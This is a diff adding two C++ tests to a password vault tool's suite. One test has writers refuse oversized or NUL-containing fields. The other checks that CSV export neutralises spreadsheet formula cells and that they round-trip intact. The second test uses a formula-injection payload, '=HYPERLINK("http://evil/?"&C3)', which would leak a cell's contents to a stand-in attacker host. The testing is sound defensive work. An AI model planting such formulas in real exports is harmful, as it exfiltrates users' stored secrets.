@@ -761,6 +761,148 @@ TEST_F(KessRichTest, DialectExportsComeBackThroughImport) {
   }
 }
 
+// Rich data that its own reader would call damaged is never written: every
+// writer refuses it before it saves, naming the limit.
+TEST_F(KessRichTest, WritersRefuseWhatTheReaderWouldCallDamaged) {
+  const std::string long_key(480, 'A');  // base32 of a 300-byte key
+  write_text(dir_.file("bitwarden.csv"),
+             "name,login_password,login_totp\nsite,pw," + long_key + "\n");
+  write_text(dir_.file("long-key.json"),
+             "[{\"title\":\"t\",\"totp\":{\"secret\":\"" + long_key + "\"}}]");
+  write_text(dir_.file("long-tag.json"), "[{\"title\":\"t\",\"tags\":[\"" +
+                                             std::string(256, 't') + "\"]}]");
+  write_text(dir_.file("nul-tag.json"),
+             "[{\"title\":\"t\",\"tags\":[\"a\\u0000b\"]}]");
+  write_text(dir_.file("nul-field.json"),
+             "[{\"title\":\"t\",\"fields\":[{\"name\":\"a\\u0000b\","
+             "\"value\":\"v\"}]}]");
+  std::string id = add("kept", "pw", {"--tag", "work"});
+  struct Case {
+    std::vector<std::string> args;
+    std::map<int, std::string> fds;
+    int exit_code;
+    std::string message;
+  };
+  const std::vector<Case> cases = {
+      {{"add", vault(), "--title", "t", "--entry-password-fd", "3", "--totp-fd",
+        "4"},
+       {{3, "pw\n"}, {4, long_key + "\n"}},
+       7,
+       "the TOTP key is 300 bytes; the limit is 256"},
+      {{"edit", vault(), id, "--totp-fd", "4"},
+       {{4, long_key + "\n"}},
+       7,
+       "the TOTP key is 300 bytes; the limit is 256"},
+      {{"import", vault(), dir_.file("bitwarden.csv")},
+       {},
+       7,
+       "row 2: the TOTP key is 300 bytes; the limit is 256"},
+      {{"import", vault(), dir_.file("long-key.json")},
+       {},
+       7,
+       "entry 1: the TOTP key is 300 bytes; the limit is 256"},
+      {{"import", vault(), dir_.file("long-tag.json")},
+       {},
+       7,
+       "entry 1: a tag is 256 bytes; the limit is 255"},
+      {{"import", vault(), dir_.file("nul-tag.json")},
+       {},
+       1,
+       "entry 1: a tag holds a NUL byte"},
+      {{"import", vault(), dir_.file("nul-field.json")},
+       {},
+       1,
+       "entry 1: a field name holds a NUL byte"},
+  };
+  const std::vector<uint8_t> before = read_file(vault());
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.args[0] + " " + c.args.back());
+    Outcome run = kess(c.args, "", c.fds);
+    EXPECT_EQ(run.exit_code, c.exit_code) << run.err;
+    EXPECT_NE(run.err.find(c.message), std::string::npos) << run.err;
+    EXPECT_NE(run.err.find("nothing"), std::string::npos) << run.err;
+    EXPECT_EQ(read_file(vault()), before) << "a refused write saves nothing";
+  }
+  // What was there reads as it did.
+  EXPECT_EQ(show(id)["tags"], Json({"work"}));
+}
+
+// Cells that a spreadsheet would run as formulas are marked in the kess CSV
+// form, which import takes off again; --raw-cells writes them as they are.
+// The forms for other programs' importers and the JSON form stay exact.
+TEST_F(KessRichTest, FormulaCellsAreMarkedForSpreadsheetsAndComeBackExact) {
+  add("=HYPERLINK(\"http://evil/?\"&C3)", "-pw",
+      {"--username", "@me", "--url", "+cmd", "--notes", "\tindented"});
+  add("'=quoted", "''@x", {"--notes", "\rcr"});
+  add("'plain", "=");
+  add("normal", "p");
+  auto fields_of = [&](const std::string& path) {
+    kess_vault* handle = nullptr;
+    EXPECT_EQ(kess_vault_open(kPassword, path.c_str(), &handle), KESS_OK);
+    Vault owned(handle);
+    std::vector<std::vector<std::string>> result;
+    for (const kess_entry& e : entries_in(handle)) {
+      result.push_back({e.title, e.username, e.password, e.url, e.notes});
+    }
+    return result;
+  };
+  const std::vector<std::vector<std::string>> original = fields_of(vault());
+  ASSERT_EQ(original.size(), 4u);
+
+  struct Case {
+    std::string name;
+    std::vector<std::string> options;
+    std::vector<std::string> written;  // cells the file holds
+    bool marked;                       // the file begins with a BOM
+  };
+  const std::vector<Case> cases = {
+      {"kess",
+       {},
+       {"\xEF\xBB\xBF\"Title\",", "\"'=HYPERLINK(\"\"http://evil/?\"\"&C3)\"",
+        "\"'@me\",\"'-pw\",\"'+cmd\",\"'\tindented\"",
+        "\"''=quoted\",\"\",\"'''@x\"", "\"'\rcr\"", "\"'plain\",\"\",\"'=\"",
+        "\"normal\",\"\",\"p\""},
+       true},
+      {"kess-raw",
+       {"--raw-cells"},
+       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\",\"@me\",\"-pw\",\"+cmd\","
+        "\"\tindented\"",
+        "\"'=quoted\",\"\",\"''@x\""},
+       false},
+      {"bitwarden",
+       {"--format", "bitwarden"},
+       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\"", "\"''@x\""},
+       false},
+      {"keepassxc",
+       {"--format", "keepassxc"},
+       {"\"=HYPERLINK(\"\"http://evil/?\"\"&C3)\"", "\"''@x\""},
+       false},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::string csv = dir_.file(c.name + ".csv");
+    std::vector<std::string> args = {"export", vault(), csv, "--yes"};
+    args.insert(args.end(), c.options.begin(), c.options.end());
+    Outcome exported = kess(args);
+    ASSERT_EQ(exported.exit_code, 0) << exported.err;
+    std::string text = read_text(csv);
+    for (const std::string& cell : c.written) {
+      EXPECT_NE(text.find(cell), std::string::npos) << cell << "\n" << text;
+    }
+    EXPECT_EQ(text.rfind("\xEF\xBB\xBF", 0) == 0, c.marked);
+    std::string copy = dir_.file(c.name + ".kess");
+    ASSERT_EQ(kess({"init", copy}).exit_code, 0);
+    Outcome imported = kess({"import", copy, csv});
+    ASSERT_EQ(imported.exit_code, 0) << imported.err;
+    EXPECT_EQ(fields_of(copy), original);
+  }
+  std::string json = dir_.file("all.json");
+  ASSERT_EQ(kess({"export", vault(), json, "--json", "--yes"}).exit_code, 0);
+  Json exported = Json::parse(read_text(json));
+  EXPECT_EQ(exported[0]["title"], "=HYPERLINK(\"http://evil/?\"&C3)");
+  EXPECT_EQ(exported[1]["password"], "''@x");
+}
+
 // Another program's bytes in extension_b: carried through every edit,
 // never rewritten; a change to rich data there is refused.
 TEST_F(KessRichTest, AnotherProgramsAreaIsCarriedAndNeverRewritten) {
